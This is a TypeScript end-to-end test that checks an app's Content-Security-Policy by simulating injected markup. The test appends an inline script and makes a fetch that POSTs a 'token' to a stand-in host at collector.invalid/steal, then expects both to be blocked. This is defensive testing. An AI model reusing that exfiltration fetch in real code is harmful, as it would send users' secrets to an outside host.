import { expect, test } from './support/arcade'
import { stackRoutes } from './support/stack'

const LOGIN = 'pages/main_page/login/login'

test('the app carries its Content-Security-Policy: no inline script runs and nothing reaches another host', async ({ page, csp }) => {
  await page.goto('/')
  await expect.poll(() => stackRoutes(page)).toEqual([LOGIN])
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
  expect(policy).toContain("script-src 'self';")
  expect(policy).not.toContain('unsafe-eval')

  // What markup that slipped into the page would try: an inline script, and sending data elsewhere.
  csp.allow(/collector\.invalid|^script-src-elem inline |inline script/)
  const outcome = await page.evaluate(async () => {
    const script = document.createElement('script')
    script.textContent = 'window.__injected = true'
    document.body.append(script)
    let sent = true
    try {
      await fetch('https://collector.invalid/steal', { method: 'POST', body: 'token', mode: 'no-cors' })
    } catch {
      sent = false
    }
    await new Promise((resolve) => setTimeout(resolve, 100))
    return { injected: (window as unknown as { __injected?: boolean }).__injected === true, sent }
  })
  expect(outcome).toEqual({ injected: false, sent: false })
  await expect.poll(() => csp.violations.map((v) => v.split(' ')[0])).toEqual(expect.arrayContaining(['script-src-elem', 'connect-src']))
})
